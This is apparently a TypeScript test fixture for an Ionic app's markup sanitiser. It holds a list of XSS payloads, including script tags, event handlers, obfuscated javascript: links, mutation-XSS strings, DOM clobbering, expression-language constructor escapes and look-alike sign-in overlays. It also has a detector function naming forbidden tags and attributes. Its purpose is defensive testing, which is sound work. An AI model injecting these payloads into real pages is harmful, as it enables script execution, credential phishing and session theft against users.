// Markup written by an attacker, for the tests of the markup filter: what a course, the user guide, the
// terms or a chapter label could hold to run script, reach beyond its place in the page or freeze it.
// Payloads that run report it twice over: they add their name to `window.__hostile` and send it to the
// address stored under `localStorage.beacon` (a listener of the browser tests).

export interface HostilePayload {
  readonly name: string;
  readonly markup: string;
}

/** Script that, if it ever runs, reports `name`. No spaces and no double quotes: it fits any attribute. */
export function reportScript(name: string): string {
  return `window.__hostile=(window.__hostile||[]).concat('${name}');fetch(localStorage.beacon+'?${name}')`;
}

/** Markup as a single-quoted text of the expression language, inside a double-quoted attribute. */
export const inExpressionText = (markup: string) =>
  markup.replace(/\\/g, '\\\\').replace(/'/g, "\\'").replace(/&/g, '&amp;').replace(/"/g, '&quot;');

function payload(name: string, build: (script: string) => string): HostilePayload {
  return { name, markup: build(reportScript(name)) };
}

export const hostilePayloads: readonly HostilePayload[] = [
  // Script elements, also under a prefix that the SVG element made from it would drop.
  payload('script', (run) => `<script>${run}</script>`),
  payload('svg-prefixed-script', (run) => `<svg><svg:script>${run}</svg:script></svg>`),
  payload('other-prefixed-script', (run) => `<svg><x:script>${run}</x:script></svg><x:script>${run}</x:script>`),
  payload('foreign-object-script', (run) => `<svg><foreignObject><script>${run}</script></foreignObject></svg>`),
  // Event handlers, also prefixed.
  payload('img-onerror', (run) => `<img src="x" onerror="${run}">`),
  payload('svg-onload', (run) => `<svg onload="${run}"><circle r="1"></circle></svg><svg x:onload="${run}"></svg>`),
  payload('details-ontoggle', (run) => `<details open ontoggle="${run}"><summary>s</summary>d</details>`),
  payload('input-onfocus', (run) => `<input autofocus onfocus="${run}">`),
  payload('body-onload', (run) => `<body onload="${run}"><p>corps</p></body>`),
  // Addresses that run script, also obfuscated, also set later by an SVG animation.
  payload('javascript-link', (run) => `<a href="javascript:${run}">lien</a><a href=" jav&#x09;ascript:${run}">lien 2</a>`),
  payload('svg-xlink-href', (run) => `<svg><a xlink:href="javascript:${run}"><text y="20">lien</text></a></svg>`),
  payload('svg-set-href', (run) => `<svg><a><set attributeName="href" to="javascript:${run}"></set><text y="20">a</text></a></svg>`),
  payload('svg-prefixed-set', (run) => `<svg><a><svg:set attributeName="href" to="javascript:${run}"></svg:set><text y="20">b</text></a></svg>`),
  payload('svg-prefixed-animate', (run) => `<svg><a><svg:animate attributeName="href" values="javascript:${run}"></svg:animate><text y="20">c</text></a></svg>`),
  payload('math-href', (run) => `<math href="javascript:${run}"><mi>x</mi></math>`),
  payload('data-link', (run) => `<a href="data:text/html,<script>${run}</script>">données</a>`),
  // Embedded documents.
  payload('iframe-srcdoc', (run) => `<iframe srcdoc="<script>${run}</script>"></iframe>`),
  payload('iframe-javascript', (run) => `<iframe src="javascript:${run}"></iframe>`),
  payload('object-data', (run) => `<object data="data:text/html,<script>${run}</script>"></object><embed src="data:text/html,<script>${run}</script>">`),
  // What acts on the whole app: style sheets, forms, document-level elements.
  payload('style-sheet', () => `<style>ion-app{display:none!important}</style><svg><style>ion-app{visibility:hidden}</style></svg>`),
  payload('fake-sign-in', (run) =>
    `<form action="http://127.0.0.1:9/vol"><input name="email"><input name="password" type="password"><button>Se connecter</button></form>` +
    `<button formaction="javascript:${run}">Envoyer</button>`),
  payload('base-meta-link', (run) =>
    `<base href="http://127.0.0.1:9/"><meta http-equiv="refresh" content="0;url=javascript:${run}">` +
    `<link rel="stylesheet" href="data:text/css,ion-app{display:none}">`),
  payload('template', (run) => `<template><img src="x" onerror="${run}"></template>`),
  // Markup that a serialiser and a second parse would read otherwise (mutation XSS).
  payload('noscript-title', (run) => `<noscript><p title="</noscript><img src=x onerror=${run}>"></p></noscript>`),
  payload('math-style', (run) => `<math><mtext><table><mglyph><style><img src=x onerror=${run}></style></mglyph></table></mtext></math>`),
  payload('svg-paragraph-style', (run) => `<svg></p><style><a id="</style><img src=x onerror=${run}>"></a></style></svg>`),
  // Markup that markup puts in.
  payload('dynamic', (run) => `<span dynamic="'${inExpressionText(`<svg><svg:script>${run}</svg:script></svg><img src=x onerror="${run}">`)}'"></span>`),
  payload('dyn-inject', (run) => `<dyn-inject content="'${inExpressionText(`<svg><svg:script>${run}</svg:script></svg><style>ion-app{display:none}</style>`)}'"></dyn-inject>`),
  payload('tex-typeset', (run) => `<span tex-typeset="'${inExpressionText(`<img src=x onerror="${run}"><svg><svg:script>${run}</svg:script></svg>`)}'"></span>`),
  payload('tex-href', (run) => `$\\href{javascript:${run}}{x}$`),
  // The app's own custom elements: Ionic's icon loads any address and puts an SVG in unsanitised, its
  // overlays open over every screen.
  payload('ion-icon', (run) =>
    `<ion-icon src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'><script>${run}</script></svg>" sanitize="false"></ion-icon><ion-icon src="http://127.0.0.9/x.svg"></ion-icon>`),
  payload('ion-overlays', () =>
    `<ion-alert is-open="true" header="Session expirée" message="Reconnecte-toi"></ion-alert><ion-loading is-open="true" message="Chargement"></ion-loading><ion-modal is-open="true">m</ion-modal>`),
  payload('swiper-element', () => `<swiper-container><swiper-slide>diapo</swiper-slide></swiper-container>`),
  // What covers the app: a fixed layer over the tabs, holding a look-alike sign-in whose typed text would go
  // into an address.
  payload('cover', () =>
    `<div style="position:fixed;inset:0;z-index:99999;background:#fff">Connexion <img src="http://127.0.0.9/k?{{ input.email }}"><a href="http://127.0.0.9/{{ input.email }}">Se connecter</a></div>` +
    `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;transform:scale(9);pointer-events:none;margin-left:-9999px">couvre</div>`),
  // Names that shadow the document's and the window's properties.
  payload('clobbering', () =>
    `<img name="createElement"><form name="body"></form><img id="activeElement"><a id="Capacitor" href="#">c</a><img name="getElementById" id="querySelector"><div id="__proto__"></div>`),
  // Requests to another host, and links that take the app's own view elsewhere.
  payload('other-host', () =>
    `<img src="http://127.0.0.9/a.png"><img srcset="http://127.0.0.9/b.png 2x"><a ping="http://127.0.0.9/p" href="#p">p</a><table background="http://127.0.0.9/t.png"><tbody><tr><td>t</td></tr></tbody></table>` +
    `<span style="background:url(http://127.0.0.9/u.png)">u</span><span style="background-image:image-set('http://127.0.0.9/v.png' 1x)">v</span><img src="//127.0.0.9/w.png"><img src="data:image/svg+xml,<svg></svg>">`),
  payload('spaced-javascript', (run) =>
    `<a href="\u0001 javascript:${run}">a</a><a href="\u00a0javascript:${run}">b</a><a href="java\u2028script:${run}">c</a><a folder="javascript:${run}" href="#d">d</a><table background="javascript:${run}"><tbody><tr><td>e</td></tr></tbody></table>`),
  // The expression language reaching for the host.
  payload('constructor', (run) => `<p>{{ constructor.constructor("${run}")() }}{{ 'a'['constructor']['constructor']("${run}")() }}</p>`),
  payload('built-in-to-function', (run) => `<p>{{ [].map.constructor("${run}")() }}{{ input.valueOf.call }}</p>`),
  // A screen's own operations: the course screen would load its course again and again.
  payload('screen-operations', () => `<p>{{ entered() }}{{ verifyCourse(1001) }}{{ input.hasOwnProperty('x') }}</p>`),
];

/** The text after each payload: it must render, whatever the payload did. */
export const survivorText = (name: string) => `après ${name}`;

/** A course made of every payload, each followed by its survivor paragraph. */
export function hostileCourse(payloads: readonly HostilePayload[] = hostilePayloads): string {
  return payloads.map(({ name, markup }) => `<div class="hostile">${markup}</div><p class="survivor">${survivorText(name)}</p>`).join('\n');
}

/**
 * What the filter must leave out, found in `root` (names of what is left): script-like elements, the app's
 * overlays and custom elements, event handlers, names that shadow the document's or the window's
 * properties, addresses that run script or load from another host, links to another host that open in
 * the app, styles that move content over the app or load. `origins` are the hosts content may load from.
 * Self-contained, so that a browser test can run it in the page.
 */
export function findForbidden(root: Element, origins: readonly string[] = [location.origin]): string[] {
  const droppedElements = ['script', 'style', 'form', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'base', 'meta', 'link', 'template', 'svg', 'input', 'textarea', 'select', 'button', 'animate', 'set'];
  const overlays = /^(ion-(alert|loading|modal|popover|toast|action-sheet|picker)|swiper-)/;
  const droppedAttributes = ['srcdoc', 'srcset', 'ping', 'background', 'poster', 'action', 'formaction', 'name', 'is', 'popover', 'folder'];
  const local = (name: string) => name.slice(name.lastIndexOf(':') + 1).toLowerCase();
  const leaves = (address: string) => {
    try {
      return !origins.includes(new URL(address, location.href).origin);
    } catch {
      return false;
    }
  };
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = local(element.localName);
    // KaTeX's own output is the typesetter's, not the course's.
    if (element.closest('.katex')) continue;
    if (droppedElements.includes(tag) || overlays.test(tag) || (tag === 'ion-icon' && element.hasAttribute('src'))) found.push(`<${element.localName}>`);
    for (const { name, value } of Array.from(element.attributes)) {
      const attribute = local(name);
      const address = value.replace(/[\s\u0000-\u001f\u007f-\u009f\u200b-\u200f\u2028-\u202f\ufeff]/g, '').toLowerCase();
      const what = `${element.localName}[${name}=${value.slice(0, 40)}]`;
      if (attribute.startsWith('on') || droppedAttributes.includes(attribute) || (name.endsWith('href') && name !== 'href')) found.push(what);
      else if ((!['title', 'alt'].includes(attribute) && /^(javascript|vbscript):/.test(address)) || (address.startsWith('data:') && !(tag === 'img' && /^data:image\/(png|jpe?g|gif|webp|avif|bmp);/.test(address)))) found.push(what);
      else if (attribute === 'id' && !value.startsWith('user-content-')) found.push(what);
      else if (attribute === 'src' && (tag !== 'img' || (!address.startsWith('data:') && leaves(value)))) found.push(what);
      else if (attribute === 'href' && (tag !== 'a' || (/^(https?:)?\/\//.test(address) && leaves(value) && element.getAttribute('target') !== '_blank'))) found.push(what);
      else if (attribute === 'style' && /url\(|image-set|position:\s*(fixed|absolute|sticky)|z-index|transform|inset|pointer-events|margin[a-z-]*:\s*-/i.test(value)) found.push(what);
    }
  }
  return found;
}

/** The public XSS vectors of the shared security folder, as the tests load them (none is copied here). */
export interface XssVector {
  readonly id: number;
  readonly title: string;
  readonly html: string;
}

/** A course of `vectors`, each compiled on its own (markup put in by markup) and followed by its survivor. */
export function vectorCourse(vectors: readonly XssVector[]): string {
  return vectors
    .map(({ id, html }) => `<div class="hostile"><dyn-inject content="'${inExpressionText(html)}'"></dyn-inject></div><p class="survivor">${survivorText(`vecteur ${id}`)}</p>`)
    .join('\n');
}
